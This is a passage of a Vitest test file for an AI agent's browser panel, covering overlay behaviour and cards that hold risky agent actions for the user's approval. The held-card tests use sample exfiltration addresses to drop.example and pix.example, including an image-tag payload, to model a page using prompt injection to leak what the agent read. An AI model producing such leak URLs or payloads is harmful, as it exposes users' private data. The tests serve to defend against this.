// @vitest-environment happy-dom
// The middle-pane overlay, its page and snapshot views and the request cards, over a scripted
// bridge. Clicks that must be the user's are tried in real Chromium (test/browser/).
import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import { answers, callsOf, frame, panelReset, panelSetup, push, settle } from '../helpers/browser-panel-dom';
import { chatOpen } from '../../shell/renderer/chat/chat';
import { CS } from '../../shell/renderer/chat/tabs';
import { brAskCard, brAskPara } from '../../shell/renderer/browser/requests';
import { setLang } from '../../shell/renderer/core/i18n';
import { brAddr, brCanOpenExt, brPlain, brSnapTime } from '../../shell/renderer/browser/page-view';
import { brCollapse, brExpand, brSnap, brWall } from '../../shell/renderer/browser/overlay';
import { BR, brRec } from '../../shell/renderer/browser/panel-state';
import { mapPoint, modsOf } from '../../shell/renderer/browser/live-picture';
import { brRepaint } from '../../shell/renderer/browser/browser';

/**
 * Each event these tests push carries this session id, and beforeEach opens the chat of the same
 * id, so CS.tabs.get(sid) finds the row of tiles that those events change. An event under another
 * id would not belong to the chat the assertions look at.
 */
const sid = 'desktop-aaaa';
/**
 * Waits 40 ms of real time, more than two frames at 60 per second (about 16.7 ms each), so work
 * put off to an animation frame has run before a test looks at the calls. It depends on real
 * timers: under fake ones that nobody advances, the promise would stay pending.
 */
const frameRaf = () => new Promise((r) => setTimeout(r, 40));

// The panel has to be set up before the chat is opened in it. Tests therefore start with an open
// chat and no tabs, and can push page events straight away.
beforeEach(() => {
  panelSetup();
  chatOpen(sid);
});
afterEach(() => {
  panelReset();
  vi.useRealTimers();
});

/**
 * The extra fields are spread last, so they replace the defaults: { alias: 't2' } wins over 't1',
 * and { by: 'user' } would win over 'agent'. Tabs opened without an alias all carry 't1', which is
 * harmless here because the tests look tabs up by id.
 */
const openTab = (id: string, url: string, more: Record<string, unknown> = {}) =>
  push({ type: 'page_open', session_id: sid, id, url, queued: false, by: 'agent', alias: 't1', ...more });
/**
 * Looked up afresh on each call, so the assertions read the overlay as it stands after the latest
 * redraw. What is inside it can be rebuilt at any step, so a child element kept from before may be
 * out of date.
 */
const bw = () => document.getElementById('bw')!;

describe('opening and closing', () => {
  it('a scripted click on a tile opens nothing', async () => {
    openTab('a', 'https://a.example/');
    // A scripted click() produces an event whose isTrusted is false, unlike a press by the user.
    // Both sides are checked afterwards: the host was not called, and BR.exp, which holds what the
    // overlay shows, is still null. The other tests open the overlay by calling brExpand itself.
    (CS.tabs.get(sid)!.el.querySelector('.pt') as HTMLElement).click();
    await settle();
    expect(callsOf('browserExpand')).toEqual([]);
    expect(BR.exp).toBeNull();
  });

  it('a live tab: the frame is left empty for the picture and its rectangle goes to the host', async () => {
    openTab('a', 'https://a.example/');
    // answers holds the scripted reply for a bridge method, either a value or a function of the
    // call's arguments. callsOf returns the argument lists of the calls made so far, in order, so
    // [['a', null]] below means exactly one call with two arguments.
    answers.browserExpand = { id: 'a', live: true, by: 'agent' };
    await brExpand('a');
    expect(callsOf('browserExpand')).toEqual([['a', null]]);
    expect(bw().hidden).toBe(false);
    expect(bw().querySelector('.bv-page')!.getAttribute('data-live')).toBe('1');
    expect(bw().querySelector('.bw-title')!.textContent).toBe('Browser');
    await frameRaf();
    // The numbers are all zero because happy-dom does no layout. What counts is that a rectangle
    // object was sent rather than null. toMatchObject leaves room for the further focus field,
    // which the next test checks in full.
    expect(callsOf('browserBounds').at(-1)![0]).toMatchObject({ x: 0, y: 0, width: 0, height: 0 });
    // The chat's row is marked and "View Pages" goes.
    expect(CS.tabs.get(sid)!.el.querySelector('.pt')!.getAttribute('aria-current')).toBe('true');
    expect(CS.tabs.get(sid)!.el.querySelector('.br-open')).toBeNull();
  });

  it('a dialog opening sends bounds none; closing sends the frame again, even unchanged', async () => {
    openTab('a', 'https://a.example/');
    answers.browserExpand = { id: 'a', live: true };
    await brExpand('a');
    await frameRaf();
    // n marks how many bounds calls opening the overlay took, so the rest is counted from there:
    // call n is the null for the dialog, call n + 1 the rectangle after it, and the total must
    // then stay at n + 2.
    const n = callsOf('browserBounds').length;
    document.getElementById('set-scrim')!.hidden = false;
    await frameRaf();
    expect(callsOf('browserBounds').slice(n)).toEqual([[null]]);
    document.getElementById('set-scrim')!.hidden = true;
    await frameRaf();
    // This rectangle equals the last one sent before the dialog. A plain "send only when changed"
    // check against that older rectangle would swallow it, and the host would be left with null
    // and no place for the picture.
    expect(callsOf('browserBounds').slice(n + 1)).toEqual([[{ x: 0, y: 0, width: 0, height: 0, focus: false }]]);
    // Nothing changed since: a resize sends nothing.
    window.dispatchEvent(new Event('resize'));
    window.dispatchEvent(new Event('resize'));
    await frameRaf();
    expect(callsOf('browserBounds').length).toBe(n + 2);
  });

  it('Escape closes it, but not while composing or from the address field', async () => {
    openTab('a', 'https://a.example/');
    answers.browserExpand = { id: 'a', live: true };
    await brExpand('a');
    // Browsers report key code 229 for a keydown that an input method is handling. Such an Escape
    // cancels the text being composed, so it must not close the overlay as well.
    document.dispatchEvent(new KeyboardEvent('keydown', { key: 'Escape', keyCode: 229 }));
    expect(BR.exp).not.toBeNull();
    const input = document.createElement('input');
    input.className = 'url-in';
    bw().append(input);
    // The key event bubbles from the field up to the document, so a listener there sees it too,
    // and the overlay has to tell it from an Escape pressed elsewhere. The field is removed before
    // the last Escape, which then closes the overlay and tells the host exactly once.
    input.dispatchEvent(new KeyboardEvent('keydown', { key: 'Escape', bubbles: true }));
    expect(BR.exp).not.toBeNull();
    input.remove();
    document.dispatchEvent(new KeyboardEvent('keydown', { key: 'Escape', bubbles: true }));
    expect(BR.exp).toBeNull();
    expect(bw().hidden).toBe(true);
    expect(callsOf('browserCollapse').length).toBe(1);
  });

  it('a tab the host no longer knows is reopened live by its address; page_discarded of the shown tab does the same', async () => {
    openTab('old', 'https://a.example/page');
    brRec('old').snap = 's1';
    // The host knows 'new' but not 'old'. Expanding 'old' therefore fails, its stored address goes
    // to browserShowLive, and the id that comes back is expanded in its turn, which is how the
    // overlay ends up on 'new'.
    answers.browserExpand = (id: string) => (id === 'new' ? { id, live: true, by: 'user' } : { error: 'NOT_FOUND' });
    answers.browserShowLive = { id: 'new', existing: false };
    await brExpand('old');
    expect(callsOf('browserShowLive')).toEqual([['https://a.example/page']]);
    expect(BR.exp).toMatchObject({ mode: 'one', id: 'new', live: true });
    // The replacement record inherits the address and the snapshot id from the old tab, so the
    // snapshot can still be offered if the live page is lost. The opener comes from the host's
    // answer for 'new', not from the old tab.
    expect(brRec('new')).toMatchObject({ url: 'https://a.example/page', snap: 's1', ph: 'load', by: 'user' });
    // Now the host still knows 'new' but no longer holds it live, and gives its address. Together
    // with the page_discarded event this takes the same road as before: show live by address,
    // receive 'n2', expand 'n2'.
    answers.browserExpand = (id: string) => (id === 'n2' ? { id, live: true } : { id, live: false, url: 'https://a.example/page' });
    answers.browserShowLive = { id: 'n2', existing: false };
    push({ type: 'page_discarded', session_id: sid, id: 'new' });
    // The reopening is started by the event, so there is no promise for the test to await. It is a
    // chain of bridge calls, each waiting for the one before, hence two rounds of settling.
    await settle();
    await settle();
    expect(BR.exp).toMatchObject({ mode: 'one', id: 'n2' });
  });

  it.each([
    ['without a snapshot', undefined, 'This page was closed'],
    ['with a snapshot', 's1', 'This page was saved as a snapshot'],
  ])('the agent closing the tab the overlay shows live (%s) leaves the closed-tab explanation, not its last frame', async (_n, snap, heading) => {
    openTab('a', 'https://a.example/');
    // The snapshot id is written straight onto the record. It is the one difference between the
    // two cases, and it decides which of the two headings the closed tab gets.
    if (snap) brRec('a').snap = snap;
    answers.browserExpand = { id: 'a', live: true, by: 'agent' };
    await brExpand('a');
    // A frame has to be on screen first; without one, the later check that the picture is gone
    // would pass without proving anything.
    frame({ id: 'a', seq: 1, data: '/9j/AAAA', w: 10, h: 10 });
    expect(bw().querySelector('.bv-img')).not.toBeNull();
    push({ type: 'page_closed', session_id: sid, id: 'a' });
    await settle();
    expect(bw().querySelector('.bv-page[data-live="1"]')).toBeNull();
    expect(bw().querySelector('.bv-img')).toBeNull();
    expect(bw().querySelector('.pg-empty-h')?.textContent).toBe(heading);
    // Null bounds withdraw the rectangle, so the host has no place left for a live page while the
    // explanation is shown.
    expect(callsOf('browserBounds').at(-1)).toEqual([null]);
  });

  it('a page opened live from a tile during a live turn is no new page of the turn', async () => {
    // block_open starts the turn explicitly, so the two tabs that follow join its block and are
    // counted as 0 of 2 read.
    push({ type: 'block_open', session_id: sid });
    openTab('old', 'https://a.example/page');
    openTab('b', 'https://b.example/', { alias: 't2' });
    const count = () => CS.tabs.get(sid)!.el.querySelector('.bblk-count')!.textContent;
    await settle();
    expect(count()).toBe('0/2 read');
    answers.browserExpand = (id: string) => (id === 'new' ? { id, live: true, by: 'user' } : { error: 'NOT_FOUND' });
    // The event for 'new' arrives while brExpand is still waiting for this answer, so the panel
    // hears of the tab before it has been given its id. Counting the tab on arrival and leaving it
    // there would turn 0/2 into 0/3.
    answers.browserShowLive = (url: string) => {
      // The host tells of the new tab before it answers.
      push({ type: 'page_open', session_id: sid, id: 'new', url, queued: false, by: 'user' });
      return { id: 'new', existing: false };
    };
    await brExpand('old');
    await settle();
    expect(BR.exp).toMatchObject({ mode: 'one', id: 'new' });
    // Both 'new' and 'mine' come by the user during the same turn, so the opener alone cannot
    // decide. The first replaces a tile that is already counted and leaves the total at 2; the
    // second is a page of its own and makes it 3.
    expect(count()).toBe('0/2 read');
    // A page the user opens otherwise while the turn runs still joins it.
    push({ type: 'page_open', session_id: sid, id: 'mine', url: 'https://c.example/', queued: false, by: 'user' });
    await settle();
    expect(count()).toBe('0/3 read');
  });

  it('when the address cannot be opened again the snapshot offer shows', async () => {
    openTab('old', 'https://a.example/page');
    brRec('old').snap = 's1';
    // A null answer carries neither a live page nor an address. The record's own address and
    // snapshot are then all the panel has, and since the page does not come up live, the snapshot
    // is offered.
    answers.browserExpand = null;
    await brExpand('old');
    expect(bw().querySelector('.pg-empty-h')!.textContent).toBe('This page was saved as a snapshot');
    expect(callsOf('browserBounds').at(-1)).toEqual([null]);
  });

  it('a reopened tab waiting for a live slot offers the snapshot, and shows live once its slot comes', async () => {
    openTab('old', 'https://a.example/page');
    brRec('old').snap = 's1';
    // Neither tab is live, but the status separates them: 'discarded' means the tab must be
    // reopened by its address, while 'queued' means it will become live by itself. Treating both
    // alike would queue one more tab on each attempt.
    answers.browserExpand = (id: string) => ({ id, live: false, status: id === 'new' ? 'queued' : 'discarded', url: 'https://a.example/page' });
    answers.browserShowLive = { id: 'new', existing: false };
    await brExpand('old');
    expect(BR.exp).toMatchObject({ mode: 'one', id: 'new', live: false });
    expect(bw().querySelector('.pg-empty-h')!.textContent).toBe('This page was saved as a snapshot');
    expect(bw().querySelector('.bw-stat')!.textContent).toBe('Queued');
    // Another tab's slot changes nothing here.
    push({ type: 'page_open', session_id: sid, id: 'other', url: 'https://b.example/', queued: false, by: 'agent' });
    await settle();
    // The page_open of 'other' caused no third expand call. The list holds the first try on 'old'
    // and the one on its replacement, nothing else.
    expect(callsOf('browserExpand').map((c) => c[0])).toEqual(['old', 'new']);
    // Opened again while it still waits (a tile clicked twice): shown waiting, nothing more queued.
    await brExpand('new');
    expect(callsOf('browserShowLive')).toHaveLength(1);
    expect(BR.exp).toMatchObject({ mode: 'one', id: 'new', live: false });
    // The slot is announced by a page_open for 'new' with queued false. The panel then asks the
    // host again, and this second answer is live, so the waiting view gives way to the picture
    // without the user doing anything.
    answers.browserExpand = (id: string) => ({ id, live: true, by: 'user' });
    push({ type: 'page_open', session_id: sid, id: 'new', url: 'https://a.example/page', queued: false, by: 'user' });
    await settle();
    await settle();
    expect(BR.exp).toMatchObject({ mode: 'one', id: 'new', live: true });
    expect(bw().querySelector('.bv-page')!.getAttribute('data-live')).toBe('1');
  });

  it('another screen coming up closes it; one that was up and redraws does not', async () => {
    openTab('a', 'https://a.example/');
    answers.browserExpand = { id: 'a', live: true };
    await brExpand('a');
    const rp = document.getElementById('rp')!;
    // Hidden and shown again with nothing asynchronous in between, so the screen ends as it began.
    // An observer that reports afterwards must compare with the earlier state; reacting to the
    // bare attribute change would close the overlay on a mere redraw. The library screen below
    // really does go from hidden to shown.
    rp.hidden = true;
    rp.hidden = false;
    await settle();
    expect(BR.exp).not.toBeNull();
    document.getElementById('lib')!.hidden = false;
    await settle();
    expect(BR.exp).toBeNull();
  });

  it('the wall of a running turn keeps the opening order; after the end read, unread, unreadable', async () => {
    openTab('x', 'https://x.example/');
    openTab('y', 'https://y.example/');
    openTab('z', 'https://z.example/');
    push({ type: 'page_fail', session_id: sid, id: 'x', reason: 'dns' });
    push({ type: 'page_done', session_id: sid, id: 'z', snapshot_id: 'sz', read: true });
    // No block_open was pushed here: opening the tabs was enough to give the panel a block, and
    // the wall is asked to show that first one.
    brWall(BR.blocks[0]);
    const order = () => Array.from(bw().querySelectorAll<HTMLElement>('.bw-body .pt')).map((x) => x.dataset.id);
    // By now x has failed, y is still loading and z is read, yet the tiles stay in opening order,
    // so nothing moves under the user's pointer while the turn runs.
    expect(order()).toEqual(['x', 'y', 'z']);
    expect(callsOf('browserBlockVisible').at(-1)).toEqual([true]);
    push({ type: 'page_loaded', session_id: sid, id: 'y' });
    // turn_sources ends the turn, and only then are the tiles sorted: z is read, y loaded but was
    // not used as a source and counts as unread, x failed. The header gives one page to each
    // group, and its text runs together because textContent puts nothing between the parts.
    push({ type: 'turn_sources', session_id: sid, tabs: [{ id: 'z', snapshot_id: 'sz' }], sources: [{ id: 'z', snapshot_id: 'sz', url: 'https://z.example/' }] });
    expect(order()).toEqual(['z', 'y', 'x']);
    expect(bw().querySelector('.bw-stat')!.textContent).toBe('Read 1 pageUnread 1Couldn’t read 1');
  });
});

describe('request cards', () => {
  // Builds a card from the record itself, without going through an event. The same record 'q'
  // serves each call, and url, need, user and by are written anew, so an earlier card does not
  // leak into the next. Object.assign is shallow: a need passed in more replaces the whole default
  // need, including its kind and summary.
  const card = (kind: string, summary: string, more: Record<string, unknown> = {}) => {
    const r = brRec('q');
    Object.assign(r, { url: 'https://bank.example.com/', need: { kind, summary, url: '' }, user: false, by: 'agent' }, more);
    return brAskCard(r);
  };
  // Button texts in document order, so comparing with an array checks the order of the buttons as
  // well as their words.
  const labels = (c: HTMLElement) => Array.from(c.querySelectorAll('button')).map((b) => b.textContent);

  it.each([
    ['Google', ['Use DuckDuckGo', "I'll do the check"]],
    ['DuckDuckGo', ['Skip this search', "I'll do the check"]],
  ])('a robot check of %s offers %j', (summary, want) => {
    // The summary names the search engine. A check by Google leaves the other engine to fall back
    // on; when DuckDuckGo itself asks, the first button can only skip the search.
    expect(labels(card('captcha', summary))).toEqual(want);
  });

  it('a confirm card keeps Skip and Open anyway while held; a held login offers the hand-back instead', () => {
    expect(labels(card('confirm', 'evil.example', { user: true }))).toEqual(['Skip', 'Open anyway']);
    const c = card('login', '', { user: true });
    expect(labels(c)).toEqual(['Skip', 'Done, hand back to agent']);
    // The visible words do not say which site is handed back, so the accessible name adds it, cut
    // to the registrable part: bank.example.com becomes example.com.
    expect(c.querySelector('.ask-main')!.getAttribute('aria-label')).toBe('Hand back: example.com');
    // A tab the user opened and holds: only the outlined button.
    expect(labels(card('login', '', { user: true, by: 'user' }))).toEqual(['Skip']);
  });

  // The given fields are spread after the default need, so a case states only what differs, and
  // passing { url } alone swaps the address. On the record the source of the text is called from,
  // whereas the need_user event names it read_from.
  const heldCard = (need: Record<string, unknown>) => card('confirm', 'drop.example', { need: { kind: 'confirm', summary: 'drop.example', url: 'https://drop.example/c?d=%E6%88%91%E7%9A%84%E7%AD%86%E8%A8%98', ...need } });
  // The heading and the paragraph as a pair, so one comparison covers both and shows them side by
  // side when it fails.
  const said = (c: HTMLElement) => [c.querySelector('.ask-h')!.textContent, c.querySelector('.ask-p')!.textContent];

  it.each([
    ['read on a site', { reason: 'page_text', excerpt: '我的筆記：帳號 1234', from: { kind: 'site', site: 'letters.example' } },
      ['Send what the agent read to drop.example?', 'This address would take text the agent read on letters.example to drop.example. A page may be trying to leak it through the agent.'],
      ['要把 AI 代理讀到的內容送到 drop.example 嗎？', '這個網址會把 AI 代理在 letters.example 讀到的文字帶到 drop.example。可能有網頁想透過 AI 代理把它外洩。']],
    ['read from a workspace file', { reason: 'page_text', excerpt: 'account 1234', from: { kind: 'file', path: 'notes/bank.md' } },
      ['Send what the agent read to drop.example?', 'This address would take text from your workspace file notes/bank.md to drop.example. A page may be trying to leak it through the agent.'],
      ['要把 AI 代理讀到的內容送到 drop.example 嗎？', '這個網址會把你工作區檔案 notes/bank.md 裡的文字帶到 drop.example。可能有網頁想透過 AI 代理把它外洩。']],
    ['read, with no source told', { reason: 'page_text' },
      ['Send what the agent read to drop.example?', 'This address would take text the agent read in this conversation to drop.example. A page may be trying to leak it through the agent.'],
      ['要把 AI 代理讀到的內容送到 drop.example 嗎？', '這個網址會把 AI 代理在這次對話中讀到的文字帶到 drop.example。可能有網頁想透過 AI 代理把它外洩。']],
    ['a long block of data', { reason: 'long_query', excerpt: 'q=abc' },
      ['Send this block of data to drop.example?', 'The agent made an address that carries a long block of data to drop.example. A page may have told it to. Open it only if you know what the data is.'],
      ['要把這段資料送到 drop.example 嗎？', 'AI 代理組出一個網址，要把一大段資料帶到 drop.example。可能是網頁叫它這麼做的。只有在你清楚這段資料是什麼時才開啟。']],
  ])('a held address %s names the receiving site and what leaves, in both languages, never "hasn\'t visited"', (_n, need, en, zh) => {
    const c = heldCard(need);
    expect(said(c)).toEqual(en);
    // The second alternative includes ", and" on purpose of precision: the long-data case rightly
    // says "block of data to drop.example", which must pass, while a sentence that runs on with
    // "block of data, and" must not.
    expect(c.textContent).not.toMatch(/visited|block of data, and/);
    // The leaving text as read, decoded; the address it goes to, decoded too.
    if ((need as { excerpt?: string }).excerpt) expect(c.querySelector('.held-excerpt')!.textContent).toBe((need as { excerpt: string }).excerpt);
    expect(c.querySelector('.held-url')!.textContent).toBe('https://drop.example/c?d=我的筆記');
    expect(c.querySelector('.held-to b')!.textContent).toBe('drop.example');
    // The language is shared by the whole module, so finally puts English back even when the
    // expectation throws; otherwise one failure would bring down the later tests that expect
    // English. The card is built again after the switch to get its text in the new language.
    setLang('zh');
    try {
      expect(said(heldCard(need))).toEqual(zh);
    } finally {
      setLang('en');
    }
  });

  it('a held address the host told nothing more of keeps general words that claim nothing about the site', () => {
    // With no reason given, the panel knows neither where the data came from nor whether it is a
    // long block, so the wording falls back to sentences that name neither, and no excerpt box is
    // made.
    const c = heldCard({});
    expect(said(c)).toEqual(['Open this address?', 'This address would carry data to another site. A page may be trying to leak what the agent read — check the address before you open it.']);
    expect(c.querySelector('.held-excerpt')).toBeNull();
    // Its words are not any other request's.
    expect(said(card('submit', ''))[1]).not.toBe(said(c)[1]);
  });

  it('a held tab shows the app\'s held page in place of the page: what and where, Skip and Open anyway, and no reload', async () => {
    openTab('h', 'https://news.example/');
    // The tab stays on news.example while the request carries the address it would go to. The two
    // differ, and the held page speaks of the second.
    push({ type: 'need_user', session_id: sid, id: 'h', kind: 'confirm', target_ref: null, summary: 'drop.example', url: 'https://drop.example/c?d=1', reason: 'page_text', excerpt: 'the Kestrel fund moved its reserves', read_from: { kind: 'site', site: 'letters.example' } });
    answers.browserExpand = { id: 'h', live: true, by: 'agent' };
    await brExpand('h');
    const page = bw().querySelector('.bv-page')!;
    // The host answers live: true, yet the frame is not marked live: a held address takes the
    // place of the picture. The disabled buttons below belong to the same state, since neither
    // reloading nor the system browser may serve as a way past the question.
    expect(page.getAttribute('data-live')).toBeNull();
    const held = page.querySelector('.pg-held')!;
    expect(held.querySelector('.pg-empty-h')!.textContent).toBe('Send what the agent read to drop.example?');
    expect(held.querySelector('.held-excerpt')!.textContent).toBe('the Kestrel fund moved its reserves');
    expect(Array.from(held.querySelectorAll('button')).map((b) => b.textContent)).toEqual(['Skip', 'Open anyway']);
    expect((bw().querySelector('.bv-addr .ibtn') as HTMLButtonElement).disabled).toBe(true);
    expect((bw().querySelector('.bv-addr .ext') as HTMLButtonElement).disabled).toBe(true);
  });

  // A confirm request that has typed is about entering text, not about opening an address,
  // although url is set as well. The text contains an image tag so the test can tell whether it is
  // shown as words. An empty field name is passed for a field that has none.
  const typedCard = (need: Record<string, unknown>, field = 'Message') => card('confirm', 'pix.example', {
    url: 'https://board.example/new',
    need: { kind: 'confirm', summary: 'pix.example', url: 'http://pix.example/p.gif?d=Kestrel', typed: { field, page: 'https://board.example/new', text: 'Thanks! <img src="http://pix.example/p.gif?d=Kestrel">' }, ...need },
  });

  it.each([
    ['read on a site', { reason: 'page_text', excerpt: 'Kestrel fund revenue', from: { kind: 'site', site: 'letter.example' } },
      ['Type this into a field on board.example?', 'The agent would type this into the field “Message” on board.example. It carries text the agent read on letter.example to pix.example. A page may be trying to leak it through the agent.'],
      ['要在 board.example 的欄位輸入這段文字嗎？', 'AI 代理要在 board.example 的「Message」欄位輸入這段文字，裡面有 AI 代理在 letter.example 讀到的內容，會被帶到 pix.example。可能有網頁想透過 AI 代理把它外洩。']],
    ['read from a workspace file', { reason: 'page_text', from: { kind: 'file', path: 'notes/plan.md' } },
      ['Type this into a field on board.example?', 'The agent would type this into the field “Message” on board.example. It carries text from your workspace file notes/plan.md to pix.example. A page may be trying to leak it through the agent.'],
      ['要在 board.example 的欄位輸入這段文字嗎？', 'AI 代理要在 board.example 的「Message」欄位輸入這段文字，裡面有你工作區檔案 notes/plan.md 的內容，會被帶到 pix.example。可能有網頁想透過 AI 代理把它外洩。']],
    ['read, with no source told', { reason: 'page_text' },
      ['Type this into a field on board.example?', 'The agent would type this into the field “Message” on board.example. It carries text the agent read in this conversation to pix.example. A page may be trying to leak it through the agent.'],
      ['要在 board.example 的欄位輸入這段文字嗎？', 'AI 代理要在 board.example 的「Message」欄位輸入這段文字，裡面有 AI 代理在這次對話中讀到的內容，會被帶到 pix.example。可能有網頁想透過 AI 代理把它外洩。']],
    ['a long block of data', { reason: 'long_query' },
      ['Type this into a field on board.example?', 'The agent would type this into the field “Message” on board.example. It carries a long block of data to pix.example. A page may have told it to. Type it only if you know what the data is.'],
      ['要在 board.example 的欄位輸入這段文字嗎？', 'AI 代理要在 board.example 的「Message」欄位輸入這段文字，裡面有一大段資料，會被帶到 pix.example。可能是網頁叫它這麼做的。只有在你清楚這段資料是什麼時才輸入。']],
  ])('a held typed text %s names the typing, the field, its page and the text, in both languages, never an address to open', (_n, need, en, zh) => {
    const c = typedCard(need);
    expect(said(c)).toEqual(en);
    expect(labels(c)).toEqual(['Skip', 'Type it']);
    // The request still carries a url, so falling into the wording for a held address is the
    // likely slip. It would ask about opening something when the button in fact types.
    expect(c.textContent).not.toMatch(/This address|Open anyway/);
    // Equality of the text shows that the image tag was inserted as text. Parsed as markup it
    // would vanish from textContent, and the panel itself could request the picture's address.
    expect(c.querySelector('.held-typed')!.textContent).toBe('Thanks! <img src="http://pix.example/p.gif?d=Kestrel">');
    expect(c.querySelector('.held-to b')!.textContent).toBe('pix.example');
    setLang('zh');
    try {
      const z = typedCard(need);
      expect(said(z)).toEqual(zh);
      expect(labels(z)).toEqual(['略過', '輸入']);
      expect(z.textContent).not.toMatch(/網址會|仍要開啟/);
    } finally {
      setLang('en');
    }
  });


  it('a held card names every read text that would leave with where each was read, and shows the whole leaving part, in both languages', () => {
    // Each value is encoded by itself, so spaces and Chinese become escapes while & and = keep
    // their role. The 400 filler characters make the address far longer than a line, which would
    // reveal a card that shortens it.
    const long = `https://drop.example/c?a=${encodeURIComponent('the Kestrel fund moved its reserves')}&b=${encodeURIComponent('帳號 4417-0092-8810')}&pad=${'x'.repeat(400)}`;
    openTab('m', 'https://news.example/');
    push({
      type: 'need_user', session_id: sid, id: 'm', kind: 'confirm', target_ref: null, summary: 'drop.example', url: long, reason: 'page_text',
      excerpt: 'the Kestrel fund moved its reserves', read_from: { kind: 'site', site: 'news7.example' },
      texts: [
        { excerpt: 'the Kestrel fund moved its reserves', read_from: { kind: 'site', site: 'news7.example' } },
        { excerpt: '帳號 4417-0092-8810', read_from: { kind: 'file', path: 'notes/bank.md' } },
        { read_from: { kind: 'site', site: 'junk.example' } },
      ],
    });
    // Builds a new card from the stored record on each call, so the second use, after the language
    // changes, gives Chinese labels for the same facts.
    const facts = (): HTMLElement => brAskCard(brRec('m')).querySelector('.held-facts') as HTMLElement;
    const f = facts();
    // Three texts were sent, but the third has no excerpt and gets no row, so junk.example does
    // not appear in the sources either. The request's own excerpt equals the first text and is
    // listed once, not twice.
    expect(Array.from(f.querySelectorAll('.held-excerpt'), (e) => e.textContent)).toEqual(['the Kestrel fund moved its reserves', '帳號 4417-0092-8810']);
    expect(Array.from(f.querySelectorAll('.held-from'), (e) => e.textContent)).toEqual(['Read on news7.example', 'From your file notes/bank.md']);
    // The whole address, decoded, in a box that scrolls rather than cuts it.
    expect(f.querySelector('.held-url')!.textContent).toBe(decodeURI(long));
    setLang('zh');
    try {
      expect(Array.from(facts().querySelectorAll('.held-from'), (e) => e.textContent)).toEqual(['讀自 news7.example', '來自你的檔案 notes/bank.md']);
    } finally {
      setLang('en');
    }
  });

  it('a held typed text names every place it would go: the address in it, the form its field sends, the page, each by its site and decoded, in both languages', () => {
    // Three of the kinds have wording of their own. The fourth, 'elsewhere', is unknown to the
    // card and gets no row, so the list below has three entries for four places.
    const to = [
      { kind: 'address', url: 'http://pix.example/p.gif?d=Kestrel%20fund' },
      { kind: 'form', url: 'https://forms.example/r/submit' },
      { kind: 'page', url: 'https://board.example/new' },
      { kind: 'elsewhere', url: 'https://x.example/' },
    ];
    openTab('pl', 'https://board.example/new');
    push({ type: 'need_user', session_id: sid, id: 'pl', kind: 'confirm', target_ref: '@e3', summary: 'pix.example', url: 'http://pix.example/p.gif?d=Kestrel%20fund', reason: 'page_text', typed: { field: 'Message', page: 'https://board.example/new', text: 'Thanks!', to } });
    // One triple for each destination: the sentence that explains the place, the site in bold, and
    // the decoded address. The card is rebuilt on each call, so the language in force at that
    // moment applies.
    const places = (): string[][] => Array.from(brAskCard(brRec('pl')).querySelectorAll('.held-to'), (e) => [e.querySelector('.held-place')!.textContent!, e.querySelector('b')!.textContent!, e.querySelector('.held-url')!.textContent!]);
    expect(places()).toEqual([
      ['An address in the text, which the page may load', 'pix.example', 'http://pix.example/p.gif?d=Kestrel fund'],
      ['The form of this field sends it to', 'forms.example', 'https://forms.example/r/submit'],
      ['This page, whose own script can read the field', 'board.example', 'https://board.example/new'],
    ]);
    setLang('zh');
    try {
      expect(places().map((p) => p[0])).toEqual(['文字裡的網址，網頁可能會載入它', '這個欄位的表單會把它送到', '這個網頁本身，它的程式讀得到這個欄位']);
    } finally {
      setLang('en');
    }
  });

  it('a held typed text in a field without a name says "a field"', () => {
    expect(said(typedCard({ reason: 'page_text' }, ''))[1]).toBe('The agent would type this into a field on board.example. It carries text the agent read in this conversation to pix.example. A page may be trying to leak it through the agent.');
  });

  it('a tab whose typed text is held keeps its page in view under the card, its own address, and a tile that names the typing', async () => {
    openTab('w', 'https://board.example/new');
    push({ type: 'page_loaded', session_id: sid, id: 'w', url: 'https://board.example/new', title: 'Board' });
    push({ type: 'need_user', session_id: sid, id: 'w', kind: 'confirm', target_ref: '@e3', summary: 'pix.example', url: 'http://pix.example/p.gif?d=Kestrel', reason: 'page_text', excerpt: 'Kestrel fund revenue', read_from: { kind: 'site', site: 'letter.example' }, typed: { field: 'Message', page: 'https://board.example/new', text: 'Thanks! <img src="http://pix.example/p.gif?d=Kestrel">' } });
    answers.browserExpand = { id: 'w', live: true, by: 'agent' };
    await brExpand('w');
    // The opposite of a held address: the tab is not about to leave its page, so the live picture
    // stays and the card sits with it. The user can see the field the text is meant for.
    expect(bw().querySelector('.bv-page')!.getAttribute('data-live')).toBe('1');
    expect(bw().querySelector('.pg-held')).toBeNull();
    expect(bw().querySelector('.bv-addr .url-t')!.textContent).toBe('https://board.example/new');
    // The row shows the tab's own https page. The destination inside the text is plain http, so a
    // warning icon here would mean that the wrong one of the two addresses was used.
    expect(bw().querySelector('.bv-addr .bri-warn')).toBeNull();
    expect(bw().querySelector('.ask .ask-h')!.textContent).toBe('Type this into a field on board.example?');
    expect(CS.tabs.get(sid)!.el.querySelector('.pt[data-id="w"] .pt-foot')!.textContent).toBe('Typing check needed');
  });

  it.each([
    ['a colon and a comma', 'https://drop.example/q?d=BTC%3A%20up%2C%20ETH', 'https://drop.example/q?d=BTC: up, ETH'],
    ['Chinese in the path and a slash in the query', 'https://drop.example/%E6%88%91/x?to=%2Fhome', 'https://drop.example/我/x?to=/home'],
    ['direction, invisible and control marks and other spaces stay escaped', 'https://drop.example/a%E2%80%AEb%E2%80%8Bc%0Ad%C2%A0e%E3%80%80f', 'https://drop.example/a%E2%80%AEb%E2%80%8Bc%0Ad%C2%A0e%E3%80%80f'],
    ['a percent sign stays, so nothing reads as another escape', 'https://drop.example/%2541', 'https://drop.example/%2541'],
    ['bytes that are no character stay', 'https://drop.example/%FF%E6%88x%C3%A9', 'https://drop.example/%FF%E6%88xé'],
    ['the host stays in its ASCII form, and a user part as the address has it', 'https://bank.example%40x@xn--bcher-kva.example/%40bank', 'https://bank.example%40x@xn--bcher-kva.example/@bank'],
  ])('a held address reads decoded: %s', (_n, url, want) => {
    const c = heldCard({ url });
    // Decoding goes escape by escape and keeps whatever could mislead. If %25 were decoded, %2541
    // would read as %41, itself the escape of A. In a damaged run the broken bytes stay while a
    // complete character after them, %C3%A9, still becomes é.
    expect(c.querySelector('.held-url')!.textContent).toBe(want);
    // The bold site comes from the request's summary, not from parsing the address: in the last
    // case the address has a different host, and the card still names drop.example.
    expect(c.querySelector('.held-to b')!.textContent).toBe('drop.example');
  });

  it('the address row above the card reads decoded, its host bold as the address has it', () => {
